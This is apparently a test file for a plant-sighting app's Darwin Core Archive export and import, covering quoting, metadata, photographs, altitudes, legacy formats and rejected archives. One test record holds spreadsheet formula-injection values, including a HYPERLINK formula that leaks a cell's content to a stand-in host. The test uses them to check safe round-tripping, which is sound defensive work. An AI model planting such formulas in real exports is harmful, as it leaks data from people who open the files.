import { execFileSync } from 'node:child_process';
import { mkdtempSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { strToU8, zipSync } from 'fflate';
import { describe, expect, it } from 'vitest';
import type { SpeciesRecord } from '../catalogue/catalogue';
import { mediaPath, writeArchive, type ArchivedSighting } from './archive';
import { IMPORT_MSG, readArchive } from './archiveRead';
import { jpegSize } from './importArchive';
import { DWC_COLUMNS, occurrenceOf, type ExportedSighting, type RecorderSettings } from './darwinCore';

const checker = fileURLToPath(new URL('../../../scripts/dwcaCheck.py', import.meta.url));
const WHO: RecorderSettings = { recordedBy: 'Ana Šimić & "Co"', licence: 'CC-BY-4.0' };
export const TRICKY_NOTE = 'Three plants, "north" side;\tin scree\nsecond line: Ледник, 雪, ünïcödé';

const sighting = (over: Partial<ExportedSighting> = {}): ExportedSighting => ({
  occurrenceID: '5b0f6a9e-3c1d-4e7a-9f2b-1a2b3c4d5e6f',
  scientificName: 'Primula hallamii Orlev',
  vernacularName: 'Hallam primrose',
  eventDate: '2026-06-14T09:30:00+02:00',
  latitude: 46.520113,
  longitude: 7.954021,
  uncertainty: 12,
  remarks: TRICKY_NOTE,
  photoCount: 2,
  family: 'Primulaceae',
  scientificNameAuthorship: 'Orlev',
  taxonRank: 'species',
  individualCount: 3,
  habitat: 'Scree, 2300 m',
  modified: '2026-06-14T07:35:00.000Z',
  ...over,
});

/** A JPEG as far as a reader looks: its start and end markers around some bytes. */
export const jpegBytes = (fill: number, length = 64) => {
  const b = new Uint8Array(length).fill(fill);
  b.set([0xff, 0xd8, 0xff, 0xe0]);
  b.set([0xff, 0xd9], length - 2);
  return b;
};

export async function archiveOf(list: ExportedSighting[], who = WHO): Promise<Uint8Array> {
  const archived: ArchivedSighting[] = list.map((s, k) => ({
    record: occurrenceOf(s, who),
    photoCount: s.photoCount,
    photos: async () => Array.from({ length: s.photoCount }, (_, i) => jpegBytes(k * 10 + i)),
  }));
  const blob = await writeArchive(archived, who, new Date(Date.UTC(2027, 0, 2, 9)), { packageId: 'urn:uuid:v1', datasetId: 'urn:uuid:d' });
  return new Uint8Array(await blob.arrayBuffer());
}

/** What an archive reader outside the app makes of the archive: Python's zipfile, ElementTree and csv. */
function readElsewhere(bytes: Uint8Array): {
  problems: string[];
  files: Record<string, Record<string, string>[]>;
  split: Record<string, Record<string, string>[]>;
  eml: Record<string, any>;
} {
  const file = join(mkdtempSync(join(tmpdir(), 'dwca-')), 'a.zip');
  writeFileSync(file, bytes);
  return JSON.parse(execFileSync('python3', [checker, file], { encoding: 'utf8' }));
}

const SIGHTINGS = [
  sighting(),
  // Names from the catalogue that a spreadsheet would run; the person's own note as typed.
  sighting({
    occurrenceID: 'b-2',
    scientificName: '=HYPERLINK("http://x.invalid/?leak="&A2,"Open")',
    vernacularName: '+SUM(1,2)',
    family: '@cmd',
    scientificNameAuthorship: '-1',
    remarks: '=my own note',
    photoCount: 0,
    latitude: null,
    longitude: null,
    uncertainty: null,
    individualCount: null,
    habitat: '',
  }),
  sighting({ occurrenceID: 'c-3', photoCount: 1, remarks: '', latitude: 46.6, longitude: 7.8, eventDate: '2026-07-01T10:00:00+02:00' }),
];

describe('the Darwin Core Archive', () => {
  it('reads as archive readers read it: declared terms, files, columns, ids and metadata', async () => {
    const bytes = await archiveOf(SIGHTINGS);
    const got = readElsewhere(bytes);
    expect(got.problems).toEqual([]);
    // A reader that cuts rows at the line terminator before it reads quotes sees the same rows and values.
    expect(got.split).toEqual(got.files);
    const rows = got.files['occurrence.txt'];
    expect(rows.map((r) => r.occurrenceID)).toEqual(['5b0f6a9e-3c1d-4e7a-9f2b-1a2b3c4d5e6f', 'b-2', 'c-3']);
    expect(Object.keys(rows[0])).toEqual([...DWC_COLUMNS]);
    expect(rows[0]).toMatchObject({
      occurrenceRemarks: TRICKY_NOTE,
      occurrenceStatus: 'present',
      kingdom: 'Plantae',
      family: 'Primulaceae',
      taxonRank: 'species',
      scientificName: 'Primula hallamii Orlev',
      scientificNameAuthorship: 'Orlev',
      recordedBy: WHO.recordedBy,
      individualCount: '3',
      license: 'http://creativecommons.org/licenses/by/4.0/legalcode',
      decimalLatitude: '46.520113',
      modified: '2026-06-14T07:35:00.000Z',
    });
    expect([
      rows[1].scientificName,
      rows[1].vernacularName,
      rows[1].family,
      rows[1].scientificNameAuthorship,
      rows[1].occurrenceRemarks,
    ]).toEqual(['=HYPERLINK("http://x.invalid/?leak="&A2,"Open")', '+SUM(1,2)', '@cmd', '-1', '=my own note']);
    expect(got.files['multimedia.txt']).toEqual(
      [1, 2]
        .map((n) =>
          expect.objectContaining({
            type: 'StillImage',
            format: 'image/jpeg',
            identifier: mediaPath(SIGHTINGS[0].occurrenceID, n),
            rightsHolder: WHO.recordedBy,
          }),
        )
        .concat([expect.objectContaining({ identifier: 'media/c-3-1.jpg' })]),
    );
    expect(got.eml).toMatchObject({ creator: WHO.recordedBy, pubDate: '2027-01-02' });
    expect(got.eml.title).toContain(WHO.recordedBy);
    expect(got.eml.intellectualRights).toContain('CC-BY-4.0');
  });

  it("describes this version of the dataset as GBIF's profile has it: coverage, dataset type, contact, methods", async () => {
    const got = readElsewhere(await archiveOf(SIGHTINGS, { ...WHO, email: 'ana@example.org' }));
    expect(got.problems).toEqual([]);
    expect(got.eml).toMatchObject({
      packageId: 'urn:uuid:v1',
      alternateIdentifier: 'urn:uuid:d',
      bbox: [7.8, 7.954021, 46.6, 46.520113],
      dates: ['2026-06-14', '2026-07-01'],
      contactEmail: 'ana@example.org',
    });
    expect(got.eml.keywords.Occurrence).toContain('dataset_type');
    expect(got.eml.taxa).toEqual(
      expect.arrayContaining([
        ['family', 'Primulaceae', ''],
        ['species', 'Primula hallamii Orlev', 'Hallam primrose'],
      ]),
    );
    expect(got.eml.methods).toContain('accuracy');
    expect(got.eml.additionalInfo).toContain('inside this archive');
  });

  it('names each photograph by its web address once one is set, and still reads its own photographs back', async () => {
    const who = { ...WHO, photoAddress: 'https://photos.example.org/ana/2027' };
    const bytes = await archiveOf(SIGHTINGS, who);
    const got = readElsewhere(bytes);
    expect(got.problems).toEqual([]);
    expect(got.files['multimedia.txt'].map((m) => m.identifier)).toEqual(
      [...[1, 2].map((n) => mediaPath(SIGHTINGS[0].occurrenceID, n)), 'media/c-3-1.jpg'].map(
        (p) => `https://photos.example.org/ana/2027/${p}`,
      ),
    );
    expect(got.eml.additionalInfo).toContain('https://photos.example.org/ana/2027');
    const read = readArchive(bytes);
    expect(read.sightings.map((s) => s.photoPaths)).toEqual([
      [1, 2].map((n) => mediaPath(SIGHTINGS[0].occurrenceID, n)),
      [],
      ['media/c-3-1.jpg'],
    ]);
  });

  it.each([
    [
      'a missing photograph',
      (f: Record<string, Uint8Array>) => {
        delete f['media/c-3-1.jpg'];
      },
      'identifier media/c-3-1.jpg is no file in the archive and no web address',
    ],
    [
      'a misspelt term',
      (f: Record<string, Uint8Array>) => {
        f['meta.xml'] = strToU8(new TextDecoder().decode(f['meta.xml']).replace('decimalLatitude', 'decimalLat'));
      },
      'is no Darwin Core',
    ],
    [
      'broken metadata',
      (f: Record<string, Uint8Array>) => {
        f['eml.xml'] = strToU8('<eml><dataset><title>x</dataset>');
      },
      'not well-formed',
    ],
  ])('the outside reader sees %s (so it would see the fault in an export)', async (_what, spoil, problem) => {
    const files = (await import('fflate')).unzipSync(await archiveOf(SIGHTINGS));
    spoil(files);
    expect(readElsewhere(zipSync(files)).problems.join('\n')).toContain(problem);
  });

  it('reads back in the app as written: names without their apostrophes, the note as typed, photographs in order', async () => {
    const read = readArchive(await archiveOf(SIGHTINGS));
    expect(read.sightings.map((s) => [s.occurrenceID, s.scientificName, s.vernacularName, s.remarks, s.photoPaths])).toEqual([
      [
        SIGHTINGS[0].occurrenceID,
        'Primula hallamii Orlev',
        'Hallam primrose',
        TRICKY_NOTE,
        [1, 2].map((n) => mediaPath(SIGHTINGS[0].occurrenceID, n)),
      ],
      ['b-2', SIGHTINGS[1].scientificName, '+SUM(1,2)', '=my own note', []],
      ['c-3', 'Primula hallamii Orlev', 'Hallam primrose', '', ['media/c-3-1.jpg']],
    ]);
    expect(read.sightings[0]).toMatchObject({
      latitude: 46.520113,
      individualCount: 3,
      habitat: 'Scree, 2300 m',
      modified: '2026-06-14T07:35:00.000Z',
    });
    expect(read.sightings[1]).toMatchObject({ latitude: null, individualCount: null });
    expect([...read.photos(['media/c-3-1.jpg'])['media/c-3-1.jpg']]).toEqual([...jpegBytes(20)]);
  });

  it.each<[Partial<ExportedSighting>, Record<string, unknown>]>([
    [
      { elevation: 1834, elevationAccuracy: 8, elevationAboveEllipsoid: true },
      { elevation: 1834, elevationAccuracy: 8, elevationAboveEllipsoid: true },
    ],
    [
      { elevation: 1790.5, elevationAccuracy: null },
      { elevation: 1790.5, elevationAccuracy: null, elevationAboveEllipsoid: false },
    ],
    [{ elevation: null }, { elevation: null, elevationAccuracy: null }],
  ])('reads the altitude %j back as written', async (over, back) => {
    const read = readArchive(await archiveOf([sighting(over)]));
    expect(read.sightings[0]).toMatchObject(back);
  });

  it("reads another recorder's altitude range as its middle, give or take half of it", () => {
    const header = 'occurrenceID,scientificName,eventDate,minimumElevationInMeters,maximumElevationInMeters,verbatimElevation';
    const csv = `${header}\nr-1,Draba nivalis,2026-06-14T09:30:00+02:00,1200,1400,1200-1400 m\nr-2,Draba nivalis,2026-06-14T10:30:00+02:00,,950,\n`;
    const meta = `<archive xmlns="http://rs.tdwg.org/dwc/text/"><core rowType="http://rs.tdwg.org/dwc/terms/Occurrence" encoding="UTF-8"
      fieldsTerminatedBy="," linesTerminatedBy="\\n" fieldsEnclosedBy='"' ignoreHeaderLines="1"><files><location>occurrence.txt</location></files>
      <id index="0"/>${header
        .split(',')
        .map((t, i) => `<field index="${i}" term="http://rs.tdwg.org/dwc/terms/${t}"/>`)
        .join('')}</core></archive>`;
    const guide = [{ plant_id: '7', scientificName: 'Draba nivalis', scientificNameAlone: 'Draba nivalis' }] as SpeciesRecord[];
    const read = readArchive(zipSync({ 'meta.xml': strToU8(meta), 'occurrence.txt': strToU8(csv) }), guide);
    expect(read.sightings.map((s) => [s.elevation, s.elevationAccuracy])).toEqual([
      [1300, 100],
      [950, null],
    ]);
  });

  it('reads an earlier export that named licence and modified under the Darwin Core address', async () => {
    const files = (await import('fflate')).unzipSync(await archiveOf(SIGHTINGS));
    const meta = new TextDecoder().decode(files['meta.xml']);
    expect(meta).toContain('term="http://purl.org/dc/terms/modified"');
    files['meta.xml'] = strToU8(meta.replace(/http:\/\/purl\.org\/dc\/terms\/(license|modified)"/g, 'http://rs.tdwg.org/dwc/terms/$1"'));
    expect(readArchive(zipSync(files)).sightings[0].modified).toBe('2026-06-14T07:35:00.000Z');
  });

  it('reads the older export: a CSV with the photographs beside it, named in associatedMedia', () => {
    const csv =
      'occurrenceID,basisOfRecord,scientificName,vernacularName,eventDate,decimalLatitude,decimalLongitude,coordinateUncertaintyInMeters,geodeticDatum,occurrenceRemarks,associatedMedia\r\n' +
      'old-1,HumanObservation,Draba nivalis,,2026-06-14T09:30:00+02:00,46.5,7.9,8,EPSG:4326,"on scree, ""north""",old-1-1.jpg | old-1-2.jpg\r\n';
    const read = readArchive(
      zipSync({
        'sylvenna-sightings-2026-06-14.csv': strToU8(csv),
        'sylvenna-sightings-2026-06-14.geojson': strToU8('{}'),
        'old-1-1.jpg': jpegBytes(1),
        'old-1-2.jpg': jpegBytes(2),
      }),
    );
    expect(read.sightings).toEqual([
      expect.objectContaining({
        occurrenceID: 'old-1',
        remarks: 'on scree, "north"',
        latitude: 46.5,
        uncertainty: 8,
        modified: '',
        photoPaths: ['old-1-1.jpg', 'old-1-2.jpg'],
      }),
    ]);
  });

  it('refuses a damaged, foreign or oversized archive with its message', async () => {
    const good = await archiveOf(SIGHTINGS);
    const files = (await import('fflate')).unzipSync(good);
    const truncatedPhoto = { ...files, 'media/c-3-1.jpg': files['media/c-3-1.jpg'].subarray(0, 40) };
    const { 'meta.xml': _meta, ...withoutMeta } = files;
    const many = Array.from({ length: 10000 }, (_, i) => sighting({ occurrenceID: `m-${i}`, photoCount: 0 }));
    const foreignMeta = {
      ...files,
      'meta.xml': strToU8(
        '<archive xmlns="http://rs.tdwg.org/dwc/text/"><core rowType="http://rs.tdwg.org/dwc/terms/Taxon"><files><location>taxon.txt</location></files><id index="0"/></core></archive>',
      ),
    };
    const repeated = new TextDecoder().decode(files['occurrence.txt']).replace(/\nb-2,/, '\nc-3,');
    const cases: [string, Uint8Array, string][] = [
      ['not a ZIP', strToU8('occurrenceID,scientificName\nx,y\n'.repeat(10)), IMPORT_MSG.NOT_ZIP],
      ['a ZIP cut short', good.subarray(0, Math.floor(good.length / 2)), IMPORT_MSG.DAMAGED_ZIP],
      ['a ZIP without meta.xml', zipSync(withoutMeta), IMPORT_MSG.NO_META],
      ['a truncated photograph', zipSync(truncatedPhoto), IMPORT_MSG.BAD_PHOTO],
      ['an archive of 10,000 rows', await archiveOf(many), IMPORT_MSG.TOO_MANY],
      ['an archive of taxa, not occurrences', zipSync(foreignMeta), IMPORT_MSG.FOREIGN],
      [
        'an id given twice',
        zipSync({ ...files, 'occurrence.txt': strToU8(repeated) }),
        IMPORT_MSG.ROW(3, 'c-3', 'the id is given twice in this archive (row 2 too)'),
      ],
    ];
    for (const [what, bytes, message] of cases)
      expect([
        what,
        (() => {
          try {
            readArchive(bytes);
            return 'read';
          } catch (e) {
            return (e as Error).message;
          }
        })(),
      ]).toEqual([what, message]);
  });

  it.each<[string, number[], { width: number; height: number } | null]>([
    [
      'after an APP0 segment',
      [0xff, 0xd8, 0xff, 0xe0, 0, 4, 1, 2, 0xff, 0xc0, 0, 17, 8, 0x01, 0xe0, 0x02, 0x80, 3],
      { width: 640, height: 480 },
    ],
    ['progressive', [0xff, 0xd8, 0xff, 0xc2, 0, 17, 8, 0x06, 0x00, 0x08, 0x00, 3, 0, 0], { width: 2048, height: 1536 }],
    ['with no frame header', [0xff, 0xd8, 0xff, 0xe0, 0, 4, 1, 2, 0xff, 0xd9, 0, 0, 0, 0], null],
  ])("reads an imported photograph's size from its frame header (%s)", (_what, bytes, size) => {
    expect(jpegSize(new Uint8Array(bytes))).toEqual(size);
  });
});
